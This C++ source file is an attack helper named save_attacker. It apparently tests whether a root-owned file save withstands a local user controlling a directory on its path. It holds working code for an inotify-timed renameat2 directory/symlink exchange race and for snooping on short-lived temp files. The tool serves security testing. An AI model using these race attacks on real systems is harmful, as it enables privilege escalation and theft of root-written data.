// What a local user who owns a directory on the path of a file root edits
// can do to root's save, for real, as that user:
//
//   save_attacker exchange DIR LINK NAME N
//     When NAME inside DIR is opened for the Nth time, exchanges DIR with
//     LINK (a symbolic link beside it) in one step, so that the path through
//     DIR leads where LINK points. Prints "exchanged" when it did.
//   save_attacker spy DIR PREFIX
//     Tries to open and read each file created in DIR whose name begins with
//     PREFIX, from its creation until it is gone. Prints "read NAME" for
//     each it could open.
//
// Both print "ready" once armed and stop when standard input closes.
#include <fcntl.h>
#include <linux/fs.h>
#include <poll.h>
#include <stdio.h>
#include <string.h>
#include <sys/inotify.h>
#include <sys/syscall.h>
#include <unistd.h>

#include <cstdlib>
#include <set>
#include <string>

namespace {

void say(const std::string& line) {
  const std::string out = line + "\n";
  if (::write(1, out.data(), out.size()) < 0) std::_Exit(1);
}

bool inputClosed() {
  pollfd in{0, POLLIN, 0};
  if (::poll(&in, 1, 0) <= 0) return false;
  char byte;
  return ::read(0, &byte, 1) <= 0;
}

int exchange(const std::string& dir, const std::string& link, const std::string& name, int nth) {
  const int watch = ::inotify_init1(IN_CLOEXEC);
  if (watch < 0 || ::inotify_add_watch(watch, dir.c_str(), IN_OPEN) < 0) {
    say(std::string("inotify: ") + ::strerror(errno));
    return 1;
  }
  say("ready");
  int seen = 0;
  alignas(inotify_event) char events[4096];
  for (;;) {
    pollfd fds[2] = {{watch, POLLIN, 0}, {0, POLLIN, 0}};
    if (::poll(fds, 2, -1) < 0) continue;
    if (fds[0].revents & POLLIN) {
      const ssize_t n = ::read(watch, events, sizeof events);
      for (ssize_t at = 0; at < n;) {
        const auto* event = reinterpret_cast<const inotify_event*>(events + at);
        at += static_cast<ssize_t>(sizeof(inotify_event) + event->len);
        if (event->len == 0 || name != event->name || ++seen != nth) continue;
        if (::syscall(SYS_renameat2, AT_FDCWD, dir.c_str(), AT_FDCWD, link.c_str(),
                      RENAME_EXCHANGE) != 0) {
          say(std::string("renameat2: ") + ::strerror(errno));
          return 1;
        }
        say("exchanged");
      }
    }
    if ((fds[1].revents & (POLLIN | POLLHUP)) && inputClosed()) return 0;
  }
}

int spy(const std::string& dir, const std::string& prefix) {
  const int watch = ::inotify_init1(IN_CLOEXEC | IN_NONBLOCK);
  if (watch < 0 || ::inotify_add_watch(watch, dir.c_str(), IN_CREATE) < 0) {
    say(std::string("inotify: ") + ::strerror(errno));
    return 1;
  }
  say("ready");
  std::set<std::string> reported;
  alignas(inotify_event) char events[4096];
  while (!inputClosed()) {
    pollfd fd{watch, POLLIN, 0};
    if (::poll(&fd, 1, 100) <= 0) continue;
    const ssize_t n = ::read(watch, events, sizeof events);
    for (ssize_t at = 0; at < n;) {
      const auto* event = reinterpret_cast<const inotify_event*>(events + at);
      at += static_cast<ssize_t>(sizeof(inotify_event) + event->len);
      if (event->len == 0 || !std::string(event->name).starts_with(prefix)) continue;
      // Tries for as long as the name is there: the file may become
      // readable at any moment of its short life.
      const std::string path = dir + "/" + event->name;
      for (unsigned tries = 1;; ++tries) {
        const int file = ::open(path.c_str(), O_RDONLY | O_NOFOLLOW | O_NONBLOCK);
        if (file < 0) {
          if (errno == ENOENT) break;
          // A name left behind must not keep it from stopping.
          if (tries % 4096 == 0 && inputClosed()) return 0;
          continue;
        }
        char byte;
        (void)::read(file, &byte, 1);
        ::close(file);
        if (reported.insert(event->name).second) say(std::string("read ") + event->name);
        break;
      }
    }
  }
  return 0;
}

}  // namespace

int main(int argc, char** argv) {
  const std::string mode = argc > 1 ? argv[1] : "";
  if (mode == "exchange" && argc == 6)
    return exchange(argv[2], argv[3], argv[4], std::atoi(argv[5]));
  if (mode == "spy" && argc == 4) return spy(argv[2], argv[3]);
  std::fprintf(stderr, "usage: save_attacker exchange DIR LINK NAME N | spy DIR PREFIX\n");
  return 2;
}
